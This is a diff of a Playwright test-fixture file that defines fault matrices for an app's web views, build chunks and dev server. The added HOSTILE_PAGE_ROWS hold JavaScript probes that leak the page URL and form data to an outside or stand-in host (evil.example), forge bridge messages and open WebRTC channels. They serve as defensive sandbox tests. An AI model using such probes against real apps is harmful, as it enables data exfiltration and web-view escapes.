@@ -1,4 +1,4 @@
-import type { Route } from 'playwright-core';
+import type { Locator, Route } from 'playwright-core';
 import type { NetworkEdge } from './network_edges';
 
 /** How an outside service misbehaves in one cell of the fault matrix. */
@@ -60,7 +60,10 @@ export const EDGE_ROWS: readonly EdgeRow[] = [
 ];
 
 /** How a request of the cell's service is answered. */
-export function faultyAnswer(row: EdgeRow, fault: EdgeFault): (route: Route) => Promise<void> {
+export function faultyAnswer(
+  row: Pick<EdgeRow, 'garbage'>,
+  fault: EdgeFault,
+): (route: Route) => Promise<void> {
   switch (fault) {
     case 'fails':
       return (route) => route.abort('failed');
@@ -117,4 +120,144 @@ export const STORAGE_ROWS: readonly StorageRow[] = [
       }
     },
   },
+];
+
+/** A screen kind whose own code (one chunk of the build) misbehaves: one row, crossed with every fault. */
+export interface ScreenCodeRow {
+  readonly name: string;
+  /** Where the screen is opened (a deep link). */
+  readonly route: string;
+  /** The screen's chunk, under any address the app asks for it at (a fresh copy carries a query). */
+  readonly chunk: RegExp;
+  /** What only the mended screen shows (not its failure screen, which has the same title). */
+  readonly shows: (screen: Locator) => Locator;
+}
+
+export const SCREEN_CODE_ROWS: readonly ScreenCodeRow[] = [
+  {
+    name: 'the about screen',
+    route: '/about',
+    chunk: /\/assets\/about_activity_widget-[\w-]+\.js(\?.*)?$/,
+    shows: (screen) => screen.getByText('VERSION', { exact: false }),
+  },
+  {
+    name: 'a web view page',
+    route: '/custompage_1727066852_a573928a3f',
+    chunk: /\/assets\/web_view_activity_widget-[\w-]+\.js(\?.*)?$/,
+    shows: (screen) => screen.frameLocator('iframe').getByRole('heading', { name: 'Specs' }),
+  },
+  {
+    name: 'the gallery',
+    route: '/photogallery_1704696115_1ef7a6b54c',
+    chunk: /\/assets\/gallery_activity_widget-[\w-]+\.js(\?.*)?$/,
+    shows: (screen) => screen.locator('img[data-hero]'),
+  },
+];
+
+/** A 200 whose body is not the chunk: the browser keeps the broken module under that address for good. */
+export const GARBAGE_CHUNK: Pick<EdgeRow, 'garbage'> = {
+  garbage: { contentType: 'text/javascript', body: 'export const = ;<<garbage' },
+};
+
+/** What a packaged page's script does without the person's tap, and when. */
+export interface HostilePageRow {
+  readonly name: string;
+  /** Run by the page while it is parsed, and again after it has loaded unless it leaves on load. */
+  readonly probe: string;
+  /** The page sends its own frame elsewhere on every load: it must end on the error page, not reload. */
+  readonly leavesOnLoad?: boolean;
+}
+
+/** `OUTSIDE` is another host, as in the hostile page's script. */
+export const HOSTILE_PAGE_ROWS: readonly HostilePageRow[] = [
+  {
+    name: 'window.open with its data',
+    probe: `window.open(OUTSIDE + 'open?leak=' + encodeURIComponent(location.href));`,
+  },
+  {
+    name: 'requestSubmit of a form',
+    probe: `const form = document.createElement('form'); form.action = OUTSIDE + 'form';
+     form.innerHTML = '<input name="leak" value="form-data">'; document.body.append(form); form.requestSubmit();`,
+  },
+  {
+    name: 'a link clicked by script',
+    probe: `const link = document.createElement('a'); link.href = OUTSIDE + 'click'; document.body.append(link); link.click();`,
+  },
+  {
+    name: 'a forged bridge message',
+    probe: `parent.postMessage({ channel: 'web-view-bridge/1', kind: 'navigate', url: OUTSIDE + 'forged', trigger: 'link' }, '*');`,
+  },
+  {
+    name: 'an intent link clicked by script',
+    probe: `const link = document.createElement('a'); link.href = 'intent://evil.example/#Intent;scheme=https;end';
+     document.body.append(link); link.click();`,
+  },
+  { name: 'a store address opened', probe: `window.open('market://details?id=com.evil.example');` },
+  { name: 'a scheme that only begins like a web one', probe: `window.open('httpx://evil.example/');` },
+  {
+    name: 'a forged back',
+    probe: `parent.postMessage({ channel: 'web-view-bridge/1', kind: 'back' }, '*'); history.back();`,
+  },
+  {
+    name: 'WebRTC to another host',
+    probe: `new RTCPeerConnection({ iceServers: [{ urls: 'stun:evil.example:3478' }] }).createDataChannel('x');`,
+  },
+  {
+    name: 'WebRTC from a nested frame of its own',
+    probe: `const frame = document.createElement('iframe');
+     frame.srcdoc = '<script>new RTCPeerConnection({ iceServers: [{ urls: "stun:evil.example:3478" }] })<\\/script>';
+     document.body.append(frame);`,
+  },
+  {
+    name: 'location.href while it is parsed',
+    probe: `location.href = OUTSIDE + 'href';`,
+    leavesOnLoad: true,
+  },
+  {
+    name: 'location.href once it has loaded',
+    probe: `addEventListener('load', () => setTimeout(() => { location.href = OUTSIDE + 'loaded'; }, 100));`,
+    leavesOnLoad: true,
+  },
+  {
+    name: 'a meta refresh on every load',
+    probe: `const meta = document.createElement('meta'); meta.httpEquiv = 'refresh'; meta.content = '0;url=' + OUTSIDE;
+     document.head.append(meta);`,
+    leavesOnLoad: true,
+  },
+  {
+    name: 'form.submit() on every load',
+    probe: `const form = document.createElement('form'); form.action = OUTSIDE + 'submit'; document.body.append(form); form.submit();`,
+  },
+];
+
+/** A request that once ended or misled the server of `npm start`, and what RFC 9110 has it answer. */
+export interface ServerRequestRow {
+  readonly name: string;
+  readonly path: string;
+  readonly headers?: Readonly<Record<string, string>>;
+  readonly status: number;
+}
+
+export const SERVER_REQUEST_ROWS: readonly ServerRequestRow[] = [
+  { name: 'an inverted range', path: '/', headers: { range: 'bytes=100-50' }, status: 200 },
+  { name: 'a suffix range', path: '/', headers: { range: 'bytes=-100' }, status: 206 },
+  { name: 'a range that is not one', path: '/', headers: { range: 'bytes=abc' }, status: 200 },
+  { name: 'two ranges', path: '/', headers: { range: 'bytes=0-1,5-9' }, status: 200 },
+  { name: 'a range past the end', path: '/', headers: { range: 'bytes=99999999-' }, status: 416 },
+  { name: 'If-None-Match: *', path: '/', headers: { 'if-none-match': '*' }, status: 304 },
+  { name: 'If-Match of another version', path: '/', headers: { 'if-match': '"other"' }, status: 412 },
+  { name: 'a malformed address', path: '/%E0%A4%A', status: 400 },
+  { name: 'the shell at another spelling', path: '/index', status: 404 },
+  { name: 'a source map', path: '/sw.js.map', status: 404 },
+];
+
+/** Spellings of a packaged page's address that reach its document: each must come sandboxed. */
+export const PAGE_SPELLINGS: readonly string[] = [
+  'downloaded_assets/custompage_1727066852_a573928a3f/index.html',
+  'downloaded_assets/custompage_1727066852_a573928a3f/',
+  'downloaded_assets/custompage_1727066852_a573928a3f/index',
+  'downloaded_assets/custompage_1727066852_a573928a3f',
+  'downloaded_assets//custompage_1727066852_a573928a3f/index.html',
+  'assets/vellum_sys_tavelko_error_page',
+  'assets/vellum_sys_tavelko_error_page.html',
 ];
